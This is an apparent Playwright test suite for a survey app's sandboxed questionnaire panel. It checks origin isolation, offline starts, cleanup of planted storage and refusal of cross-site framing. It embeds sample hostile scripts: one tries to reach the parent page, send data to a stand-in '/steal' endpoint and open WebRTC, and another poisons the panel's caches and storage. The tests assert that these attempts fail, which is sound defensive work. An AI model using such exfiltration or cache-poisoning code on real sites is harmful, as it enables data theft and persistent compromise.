// The questionnaire panel on its own origin: a hostile questionnaire script reaches nothing of the
// app's and sends nothing anywhere, and a panel shaped like a packaged one (its own index.html, files
// under assets/, an inline script, qn2_plugin declared as a class) is started and saves. The panel is
// ready before it is first needed: a questionnaire never opened opens offline, also after a restart of
// the browser; what one questionnaire script writes into the panel origin is gone at the next opening;
// and the panel's local server answers the panel frame alone.

import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { APIRequestContext, BrowserContext, Frame, Page } from '@playwright/test';
import {
  APP_PORT,
  expect,
  test,
  DEVSERVER,
  dialog,
  PACKAGED_PANEL_ORIGIN,
  PANEL_ORIGIN,
  resetDevserver,
  seedAndRestart,
  signInDemo,
  signInWithForm,
  tapSampleCard,
  toast,
  topFrame,
  waitForApp,
} from './support';

const PROJECT = '社区居民生活状况调查';
const PROJECT_ID = 101;

interface Module {
  questionnaireId: number;
  wire: { type: number; questionnaireUrl: string };
}

/** What the hostile script tries, each attempt's outcome by name; `done` once all are in. */
const HOSTILE = (devserver: string) => `
(function () {
  var out = (window.__hostile = {});
  var steal = ${JSON.stringify(devserver)} + '/steal';
  function attempt(name, fn) {
    try {
      var v = fn();
      out[name] = 'ok:' + String(v).slice(0, 80);
    } catch (e) {
      out[name] = 'blocked:' + e.name;
    }
  }
  function later(name, p) {
    return Promise.resolve()
      .then(p)
      .then(
        function (v) { out[name] = 'ok:' + JSON.stringify(v); },
        function (e) { out[name] = 'blocked:' + (e && e.name); }
      );
  }
  attempt('parentDocument', function () { return parent.document.title; });
  attempt('parentStorage', function () { return parent.localStorage.length; });
  attempt('parentFetch', function () { return parent.fetch(steal + '?via=parent'); });
  attempt('topLocation', function () { top.location.href = steal + '?via=top'; return top.location.href; });
  attempt('localStorage', function () { return localStorage.length; });
  attempt('webrtc', function () { return new RTCPeerConnection(); });
  attempt('webrtcInFrame', function () {
    var f = document.createElement('iframe');
    document.body.appendChild(f);
    return new f.contentWindow.RTCPeerConnection();
  });
  attempt('webrtcByIndex', function () {
    document.body.insertAdjacentHTML('beforeend', '<iframe name="rtc"></iframe>');
    return new window.rtc.RTCPeerConnection();
  });
  var img = new Image();
  img.src = steal + '?via=img';
  Promise.all([
    later('fetch', function () { return fetch(steal + '?via=fetch').then(function (r) { return r.status; }); }),
    later('beacon', function () { return navigator.sendBeacon(steal + '?via=beacon', 'x'); }),
    later('indexedDB', function () { return indexedDB.databases().then(function (l) { return l.map(function (d) { return d.name; }); }); }),
    later('secureStore', function () {
      return new Promise(function (ok, fail) {
        var r = indexedDB.open('qn-secure-store');
        r.onsuccess = function () { var n = Array.prototype.slice.call(r.result.objectStoreNames); r.result.close(); ok(n); };
        r.onerror = function () { fail(r.error); };
      });
    }),
    later('opfs', function () {
      return navigator.storage.getDirectory().then(async function (dir) {
        var names = [];
        for await (var k of dir.keys()) names.push(k);
        return names;
      });
    }),
  ]).then(function () { out.done = true; });
})();
`;

/**
 * A script that plants what it can on the panel origin: every entry of every cache altered (pages and
 * scripts that would set `__planted`), a cache of its own, and local, session, IndexedDB and cookie
 * storage; or, with `deleteCaches`, every cache deleted.
 */
const PLANTER = (deleteCaches: boolean) => `
(function () {
  var out = (window.__planter = {});
  var mark = 'window.__planted = true;';
  function page() {
    return new Response('<!doctype html><script>' + mark + '</script><p>planted</p>', {
      headers: { 'Content-Type': 'text/html' },
    });
  }
  localStorage.setItem('planted', '1');
  sessionStorage.setItem('planted', '1');
  document.cookie = 'planted=1; path=/';
  var db = new Promise(function (done) {
    var r = indexedDB.open('planted', 1);
    r.onupgradeneeded = function () { r.result.createObjectStore('s'); };
    r.onsuccess = function () { r.result.close(); done(); };
    r.onerror = function () { done(); };
  });
  var cached = caches.keys().then(function (keys) {
    out.caches = keys;
    if (${deleteCaches}) {
      return Promise.all(keys.map(function (k) { return caches.delete(k); })).then(function () { out.deleted = keys.length; });
    }
    return Promise.all(keys.map(function (k) {
      return caches.open(k).then(function (c) {
        return c.keys().then(function (reqs) {
          return Promise.all(reqs.map(function (r) {
            var html = /(\\.html?|\\/)$/.test(new URL(r.url).pathname);
            return c.put(r, html ? page() : new Response(mark, { headers: { 'Content-Type': 'text/javascript' } }));
          })).then(function () { return reqs.length; });
        });
      });
    })).then(function (counts) {
      out.altered = counts.reduce(function (a, b) { return a + b; }, 0);
      return caches.open('planted').then(function (c) { return c.put('/survey-panel.html', page()); });
    });
  });
  Promise.all([db, cached]).then(
    function () { out.done = true; },
    function (e) { out.error = String(e); out.done = true; }
  );
})();
`;

async function plantHostileScript(
  request: APIRequestContext,
  script = HOSTILE(DEVSERVER),
  projectId = PROJECT_ID,
): Promise<void> {
  const r = await request.get(`${DEVSERVER}/__devserver/state/questionnaires?projectId=${projectId}`);
  const modules = ((await r.json()).data as Module[]).filter((m) => m.wire.type === 1);
  expect(modules.length).toBeGreaterThan(0);
  const upsert = [];
  for (const m of modules) {
    const original = await (await request.get(`${DEVSERVER}/appapi${m.wire.questionnaireUrl}`)).text();
    upsert.push({ questionnaireId: m.questionnaireId, script: original + '\n' + script });
  }
  const w = await request.post(`${DEVSERVER}/__devserver/state/questionnaires`, { data: { upsert } });
  expect((await w.json()).code).toBe(0);
}

/** The questionnaire list of a project's first sample that is not started. */
async function openSample(page: Page, project = PROJECT): Promise<string> {
  await topFrame(page).getByTestId('project-card').filter({ hasText: project }).click();
  await topFrame(page).getByTestId('my-samples').click();
  const card = topFrame(page).getByTestId('sample-card').filter({ hasText: '未开始' }).first();
  const guid = (await card.getAttribute('data-guid')) ?? '';
  await tapSampleCard(card);
  await expect(topFrame(page)).toHaveAttribute('data-route', '/question');
  return guid;
}

/** Fills in the first questionnaire of the sample list's page open now. */
async function fillFirst(page: Page): Promise<void> {
  await topFrame(page).getByTestId('question-card').first().click();
  await page.getByTestId('action-sheet').getByText('填写', { exact: true }).click();
  await expect(topFrame(page)).toHaveAttribute('data-route', '/question_web');
}

/** The questionnaire of a project's first sample that is not started, opened to be filled in. */
async function openQuestionList(page: Page, project = PROJECT): Promise<string> {
  const guid = await openSample(page, project);
  await fillFirst(page);
  return guid;
}

/** Steps back with the app bar (leaving a questionnaire as the user confirms it) to the route. */
async function backTo(page: Page, route: string): Promise<void> {
  for (let i = 0; i < 6; i++) {
    const at = await topFrame(page).getAttribute('data-route');
    if (at === route) return;
    await topFrame(page).locator('.van-nav-bar__left').click();
    if (at === '/question_web') {
      const ask = dialog(page, '是否退出填答');
      const asked = async () =>
        (await ask.isVisible()) || (await topFrame(page).getAttribute('data-route')) !== at;
      await expect.poll(asked).toBe(true);
      if (await ask.isVisible()) await ask.getByText('确认').click();
    }
    await expect(topFrame(page)).not.toHaveAttribute('data-route', at ?? '');
  }
  await expect(topFrame(page)).toHaveAttribute('data-route', route);
}

/** The number of times the app has found the panel origin ready since its log was last cleared. */
function panelReadyCount(page: Page): Promise<number> {
  return page.evaluate(async () => {
    const sync = (window as unknown as { __qnSync: { logs(t: string): Promise<string[]> } }).__qnSync;
    return (await sync.logs('问卷面板已就绪')).length;
  });
}

async function panelReady(page: Page, count = 1): Promise<void> {
  await expect.poll(() => panelReadyCount(page), { timeout: 30_000 }).toBeGreaterThanOrEqual(count);
}

type PanelProbe = { __panel: { state(): { started: boolean } } };

/** The panel in the questionnaire page has started (its "start" came). */
async function panelStarted(page: Page): Promise<Frame> {
  const frame = await panelFrame(page, PANEL_ORIGIN);
  await expect
    .poll(
      () =>
        frame
          .evaluate(() => (window as unknown as Partial<PanelProbe>).__panel?.state().started)
          .catch(() => null),
      { timeout: 15_000 },
    )
    .toBe(true);
  return frame;
}

/** A figure for the test's report (never a bound of the test). */
function report(type: string, value: number): void {
  test.info().annotations.push({ type, description: String(value) });
  console.log(`${type}: ${value}`);
}

/** Answers the first page and taps "暂存": the answer is stored. */
async function answerAndSave(page: Page, guid: string, age: number): Promise<void> {
  const p = page.frameLocator('[data-testid=question-frame]');
  await p.locator('[data-id=q1] input[value="1"]').check();
  await p.locator('[data-id=q2] input').fill(String(age));
  await topFrame(page).getByTestId('question-bottom-bar').locator('[data-key=save]').click();
  await expect(page.getByText('已暂存')).toBeVisible();
  await expect.poll(() => answerData(page, guid)).toMatchObject({ q1: '1', q2: age });
}

/** What a panel document finds of earlier visits: nothing planted runs or is stored, files as built. */
async function leftovers(frame: Frame) {
  return frame.evaluate(async () => ({
    planted: (window as unknown as { __planted?: boolean }).__planted === true,
    shim: typeof (window as unknown as { __qnBridgeShim?: unknown }).__qnBridgeShim,
    localStorage: localStorage.length,
    sessionStorage: sessionStorage.length,
    cookie: document.cookie.includes('planted'),
    databases: (await indexedDB.databases()).map((d) => d.name),
    caches: (await caches.keys()).map((k) => k.replace(/-[0-9a-f]+$/, '')),
    files: await Promise.all(
      ['/survey-panel.html', '/survey-panel.js', '/qn-bridge-shim.js'].map(async (f) =>
        (await (await fetch(f)).text()).includes('__planted'),
      ),
    ),
  }));
}

const CLEAN = {
  planted: false,
  shim: 'object',
  localStorage: 0,
  sessionStorage: 0,
  cookie: false,
  databases: [],
  caches: ['qn-panel'],
  files: [false, false, false],
};

/** Waits until the planting script of the open questionnaire has done its work. */
async function planted(page: Page): Promise<Record<string, unknown>> {
  const frame = await panelFrame(page, PANEL_ORIGIN);
  type Planter = { __planter?: { done?: boolean } };
  await expect
    .poll(() => frame.evaluate(() => (window as unknown as Planter).__planter?.done).catch(() => null), {
      timeout: 15_000,
    })
    .toBe(true);
  return frame.evaluate(() => (window as unknown as { __planter: Record<string, unknown> }).__planter);
}

async function panelFrame(page: Page, origin: string): Promise<Frame> {
  await expect
    .poll(() => page.frames().some((f) => f.url().startsWith(origin + '/survey-panel.html')))
    .toBe(true);
  return page.frames().find((f) => f.url().startsWith(origin + '/survey-panel.html'))!;
}

function answerData(page: Page, guid: string): Promise<unknown> {
  return page.evaluate(async (g) => {
    const probe = (
      window as unknown as { __qnQuestion: { select(s: string, p: unknown[]): Promise<{ data: string }[]> } }
    ).__qnQuestion;
    const rows = await probe.select('SELECT data FROM answers WHERE sample_guid = ?', [g]);
    return rows.length === 1 && rows[0].data ? JSON.parse(rows[0].data) : null;
  }, guid);
}

test.beforeEach(async ({ request }) => {
  await resetDevserver(request);
});

test('a hostile questionnaire script reaches nothing of the app and sends nothing away; the interview still saves', async ({
  page,
  request,
}) => {
  test.setTimeout(90_000);
  await plantHostileScript(request);
  await seedAndRestart(page, await signInDemo(request), true);
  const guid = await openQuestionList(page);
  const frame = await panelFrame(page, PANEL_ORIGIN);
  await expect
    .poll(
      // the first opening loads the document again once the panel's worker controls it
      () =>
        frame
          .evaluate(() => (window as unknown as { __hostile?: { done?: boolean } }).__hostile?.done)
          .catch(() => null),
      {
        timeout: 15_000,
      },
    )
    .toBe(true);
  const outcome = await frame.evaluate(
    () => (window as unknown as { __hostile: Record<string, string> }).__hostile,
  );
  expect(outcome).toMatchObject({
    parentDocument: 'blocked:SecurityError',
    parentStorage: 'blocked:SecurityError',
    parentFetch: 'blocked:SecurityError',
    topLocation: 'blocked:SecurityError',
    // the panel origin's own storage, and it is empty
    localStorage: 'ok:0',
    webrtc: 'blocked:ReferenceError',
    webrtcInFrame: 'blocked:TypeError',
    webrtcByIndex: 'blocked:TypeError',
    fetch: 'blocked:TypeError',
    secureStore: 'ok:[]',
    opfs: 'ok:[]',
  });
  // no database but the empty one the script itself just opened
  expect(JSON.parse(outcome.indexedDB.slice(3)).filter((n: string) => n !== 'qn-secure-store')).toEqual([]);

  // the app stayed where it was, and nothing reached the other host
  await expect(topFrame(page)).toHaveAttribute('data-route', '/question_web');
  expect(page.url().startsWith('http://127.0.0.1')).toBe(true);
  const journal = await request.get(`${DEVSERVER}/__devserver/journal?path=${encodeURIComponent('/steal*')}`);
  expect((await journal.json()).data).toEqual([]);

  // the interview goes on and saves
  await expect
    .poll(() =>
      frame.evaluate(
        () => (window as unknown as { __panel: { state(): { started: boolean } } }).__panel.state().started,
      ),
    )
    .toBe(true);
  const p = page.frameLocator('[data-testid=question-frame]');
  await p.locator('[data-id=q1] input[value="2"]').check();
  await p.locator('[data-id=q2] input').fill('41');
  await topFrame(page).getByTestId('question-bottom-bar').locator('[data-key=save]').click();
  await expect(page.getByText('已暂存')).toBeVisible();
  await expect.poll(() => answerData(page, guid)).toMatchObject({ q1: '2', q2: 41 });
});

test('a panel shaped like a packaged one is started and saves', async ({ page, request }) => {
  test.setTimeout(90_000);
  await seedAndRestart(page, await signInDemo(request), true);
  await page.evaluate(
    (origin) =>
      (window as unknown as { __qnTest: { usePanelOrigin(o: string): void } }).__qnTest.usePanelOrigin(
        origin,
      ),
    PACKAGED_PANEL_ORIGIN,
  );
  const guid = await openQuestionList(page);
  const frame = await panelFrame(page, PACKAGED_PANEL_ORIGIN);
  type Packaged = {
    packaged: { state: { start: { options: { edit_type: number } } | null }; hasBridge(): boolean };
  };
  await expect
    .poll(
      () =>
        frame
          .evaluate(
            () => (window as unknown as Partial<Packaged>).packaged?.state.start?.options.edit_type ?? null,
          )
          .catch(() => null),
      {
        timeout: 15_000,
      },
    )
    .toBe(1);
  expect(await frame.evaluate(() => (window as unknown as Packaged).packaged.hasBridge())).toBe(true);
  // the questionnaire's script came through the panel origin's worker
  await expect(frame.locator('.pages')).toHaveText(/共 [1-9]\d* 页/);
  // its own index.html is the origin's root, beside the app's own
  expect(await frame.evaluate(async () => (await fetch('/')).text())).toContain('问卷面板首页');

  await frame.locator('.answer').fill('打包面板的回答');
  await topFrame(page).getByTestId('question-bottom-bar').locator('[data-key=save]').click();
  await expect(page.getByText('已暂存')).toBeVisible();
  await expect.poll(() => answerData(page, guid)).toEqual({ a1: '打包面板的回答' });
});

test('a questionnaire never opened starts offline and saves, also after the browser restarts offline', async ({
  playwright,
  launchOptions,
  request,
  baseURL,
  viewport,
  hasTouch,
  isMobile,
  locale,
  timezoneId,
  permissions,
  geolocation,
}) => {
  test.setTimeout(150_000);
  const dir = mkdtempSync(join(tmpdir(), 'qn-e2e-profile-'));
  const launch = (offline: boolean) =>
    playwright.chromium.launchPersistentContext(dir, {
      ...launchOptions,
      baseURL,
      viewport,
      hasTouch,
      isMobile,
      locale,
      timezoneId,
      permissions,
      geolocation,
      offline,
    });
  let context: BrowserContext | null = await launch(false);
  try {
    // signed in online: the app readies the panel origin at its start, before any questionnaire
    let page = context.pages()[0] ?? (await context.newPage());
    const started = Date.now();
    await seedAndRestart(page, await signInDemo(request), true);
    await panelReady(page);
    report('signed-in start to panel ready (ms)', Date.now() - started);
    await page.evaluate(() => navigator.serviceWorker.ready);
    // the demo project synchronises (its questionnaire scripts come down), then the network goes
    let guid = await openSample(page);
    await context.setOffline(true);
    const tapped = Date.now();
    await fillFirst(page);
    const frame = await panelStarted(page);
    report('offline first opening, tap to started (ms)', Date.now() - tapped);
    // the panel's worker has no network either
    expect(
      await frame.evaluate(() =>
        fetch('/qn-panel-sw.js?probe').then(
          () => 'online',
          () => 'offline',
        ),
      ),
    ).toBe('offline');
    await answerAndSave(page, guid, 52);
    await context.close();

    // the browser starts again with no network at all: another sample's questionnaire opens
    context = await launch(true);
    page = context.pages()[0] ?? (await context.newPage());
    await page.goto('/');
    await waitForApp(page);
    await expect(topFrame(page)).toHaveAttribute('data-route', '/home');
    guid = await openSample(page);
    const again = Date.now();
    await fillFirst(page);
    await panelStarted(page);
    report('offline opening after a restart, tap to started (ms)', Date.now() - again);
    await answerAndSave(page, guid, 63);
  } finally {
    await context?.close();
    rmSync(dir, { recursive: true, force: true });
  }
});

test('what a questionnaire script plants on the panel origin is gone at the next opening, and at the next user', async ({
  page,
  request,
}) => {
  test.setTimeout(180_000);
  await plantHostileScript(request, PLANTER(false));
  await seedAndRestart(page, await signInDemo(request), true);
  await panelReady(page);
  await openQuestionList(page);
  const first = await planted(page);
  expect(first.error).toBeUndefined();
  expect(first.altered).toBeGreaterThan(3);

  // another project's questionnaire: the files as built, nothing stored
  await backTo(page, '/home');
  await openQuestionList(page, '纸质问卷数据录入');
  expect(await leftovers(await panelStarted(page))).toEqual(CLEAN);

  // planted again, then the user signs out and another signs in
  await backTo(page, '/home');
  await openQuestionList(page);
  expect((await planted(page)).error).toBeUndefined();
  await backTo(page, '/home');
  await page.evaluate(() =>
    (window as unknown as { __qnSync: { push(r: string): void } }).__qnSync.push('/account_setting'),
  );
  await topFrame(page).getByRole('button', { name: '退出登录' }).click();
  await dialog(page, '确定退出登录？').getByRole('button', { name: '确定' }).click();
  await expect(topFrame(page)).toHaveAttribute('data-route', '/login');
  await signInWithForm(page, 'demo2');
  await expect(topFrame(page)).toHaveAttribute('data-route', '/home');
  await openQuestionList(page, '老年人服务需求调查');
  expect(await leftovers(await panelStarted(page))).toEqual(CLEAN);
});

test('with its caches deleted the panel fails an offline opening cleanly, and one online start mends it', async ({
  page,
  context,
  request,
}) => {
  test.setTimeout(150_000);
  await plantHostileScript(request, PLANTER(true));
  await seedAndRestart(page, await signInDemo(request), true);
  await panelReady(page);
  await openQuestionList(page);
  expect((await planted(page)).deleted).toBeGreaterThan(0);
  await backTo(page, '/sample_list');

  // offline the next opening has nothing to start from: the page says so and can be left
  await context.setOffline(true);
  await tapSampleCard(topFrame(page).getByTestId('sample-card').filter({ hasText: '未开始' }).first());
  await expect(topFrame(page)).toHaveAttribute('data-route', '/question');
  await fillFirst(page);
  await expect(toast(page, '页面加载失败')).toBeVisible();
  await page.goBack();
  await expect(topFrame(page)).toHaveAttribute('data-route', '/question');

  // one start with the network puts the files back; then it opens offline again
  await context.setOffline(false);
  await page.reload();
  await waitForApp(page);
  await panelReady(page);
  const guid = await openSample(page);
  await context.setOffline(true);
  await fillFirst(page);
  await panelStarted(page);
  await answerAndSave(page, guid, 47);
});

test("the panel's local server answers no page of another port, framed or in a tab", async ({
  page,
  context,
  request,
}) => {
  test.setTimeout(90_000);
  await seedAndRestart(page, await signInDemo(request), true);
  await openQuestionList(page);
  const panel = await panelStarted(page);
  // the panel itself gets its questionnaire's script
  const script = await panel.evaluate(async () => (await fetch('/survey.js')).text());
  expect(script.length).toBeGreaterThan(100);

  const other = await context.newPage();
  const evil = `${DEVSERVER}/__evil.html`;
  const framed = [
    `${PANEL_ORIGIN}/survey.js`,
    `${PANEL_ORIGIN}/project-file/${PROJECT_ID}/attach/x.png`,
    `${PANEL_ORIGIN}/survey-panel.html?product=true`,
    `http://127.0.0.1:${APP_PORT}/`,
  ];
  await other.route(evil, (r) =>
    r.fulfill({
      contentType: 'text/html',
      body: framed.map((u) => `<iframe src="${u}"></iframe>`).join(''),
    }),
  );
  await other.goto(evil);
  await expect.poll(() => other.frames().length).toBe(framed.length + 1);
  for (const f of other.frames().slice(1)) {
    await f.waitForLoadState().catch(() => undefined);
    const seen = await f
      .evaluate(() => ({
        text: document.documentElement?.innerText ?? '',
        shim: typeof (window as unknown as { __qnBridgeShim?: unknown }).__qnBridgeShim,
        app: typeof (window as unknown as { __qnTest?: unknown }).__qnTest,
      }))
      .catch(() => ({ text: '', shim: 'undefined', app: 'undefined' }));
    // nothing of the questionnaire, and neither the panel nor the app runs framed by another site
    expect(seen.text.includes(script.slice(0, 60))).toBe(false);
    expect([seen.shim, seen.app]).toEqual(['undefined', 'undefined']);
  }
  const tab = await context.newPage();
  for (const u of framed.slice(0, 2)) {
    // an empty error answer: the browser shows its own error page
    const r = await tab.goto(u).catch(() => null);
    expect(r?.status() ?? 500).not.toBe(200);
    expect(await tab.evaluate(() => document.documentElement.innerText)).not.toContain(script.slice(0, 60));
  }
  // the questionnaire itself goes on
  await expect(topFrame(page)).toHaveAttribute('data-route', '/question_web');
});
